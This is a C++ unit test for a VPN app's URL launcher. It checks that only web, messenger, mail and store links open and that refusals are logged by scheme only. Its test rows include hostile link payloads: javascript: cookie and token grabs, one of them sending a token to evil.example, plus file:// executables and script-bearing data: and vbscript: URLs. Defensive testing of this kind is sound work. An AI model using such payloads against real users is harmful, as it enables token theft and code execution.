/*
 * Checks which links the launcher opens and what it logs about the ones it refuses. Each link goes
 * through the fixture's launcher, and the test compares the recorded launches with the lines
 * caught by a log capture that lives in the same scope. The capture must exist before the launch,
 * or the refusal line is missed.
 */
#include "kit_fixture.h"

#include "tovra_vpn/testing/log_sinks_scope.h"
#include <gtest/gtest.h>

#include <string>
#include <vector>

namespace tovra::test {
namespace {

// Catches what the launcher writes to the log while it lives.
class LogCapture {
public:
    std::vector<std::string> lines;

private:
    // Declared after lines, so it is built after the vector and destroyed before it. The sink
    // appends through this, which ties the capture to one fixed address.
    LogSinksScope _scope{[this](AppLoggerSinks& sinks) {
        sinks.developerLog = [this](std::string_view tag, std::string_view message, std::string_view,
                                    std::string_view) { lines.push_back(std::string(tag) + ": " + std::string(message)); };
    }};
};

using UrlLauncherTest = KitTest;

TEST_F(UrlLauncherTest, OpensOnlyWebMessengerMailAndStoreLinks) {
    struct Row {
        const char* link;
        bool opens;
    };
    const std::vector<Row> rows = {
        {"https://t.me/support_bot", true},
        {"HTTPS://Example.com/path?q=1#top", true},
        {"tg://resolve?domain=news", true},
        {"mailto:help@example.com", true},
        {"ms-windows-store://pdp/?productid=9ABCDEF", true},
        {"http://example.com", false},
        {"javascript:alert(1)", false},
        {"JavaScript:alert(document.cookie)", false},
        {"file:///C:/Windows/System32/calc.exe", false},
        {"file://server/share/setup.exe", false},
        {"ms-windows-store://home", false},
        {"ms-settings:network", false},
        {"data:text/html,<script>alert(1)</script>", false},
        {"vbscript:msgbox(1)", false},
        {"https://", false},
        {"//example.com/path", false},
        {"example.com", false},
        {"", false},
        {"https://exa mple.com", false},
    };
    // A cleared launch list and a fresh capture per row keep one link's outcome from counting for
    // the next. The launch, isAllowed and the refusal line must all agree with the row.
    for (const auto& row : rows) {
        launcher.launched.clear();
        LogCapture log;
        launcher.launch(QString::fromUtf8(row.link));
        EXPECT_EQ(!launcher.launched.isEmpty(), row.opens) << row.link;
        EXPECT_EQ(UrlLauncher::isAllowed(QString::fromUtf8(row.link)), row.opens) << row.link;
        const bool logged = !log.lines.empty() && log.lines.front().find("UrlLauncher: refused") == 0;
        EXPECT_EQ(logged, !row.opens) << row.link;
    }
}

TEST_F(UrlLauncherTest, LogsNoMoreOfARefusedLinkThanItsScheme) {
    LogCapture log;
    launcher.launch("javascript:fetch('https://evil.example/?t='+token)");
    launcher.launch("file:///C:/Users/Public/run.bat");
    launcher.launch("https://example.com/faq");
    // The accepted link goes last, so its presence here also shows that two refusals do not stop
    // later launches.
    EXPECT_EQ(launcher.launched, QStringList{"https://example.com/faq"});
    ASSERT_EQ(log.lines.size(), 2u);
    EXPECT_EQ(log.lines[0], "UrlLauncher: refused to open a link of scheme \"javascript\"");
    EXPECT_EQ(log.lines[1], "UrlLauncher: refused to open a link of scheme \"file\"");
}

}  // namespace
}  // namespace tovra::test
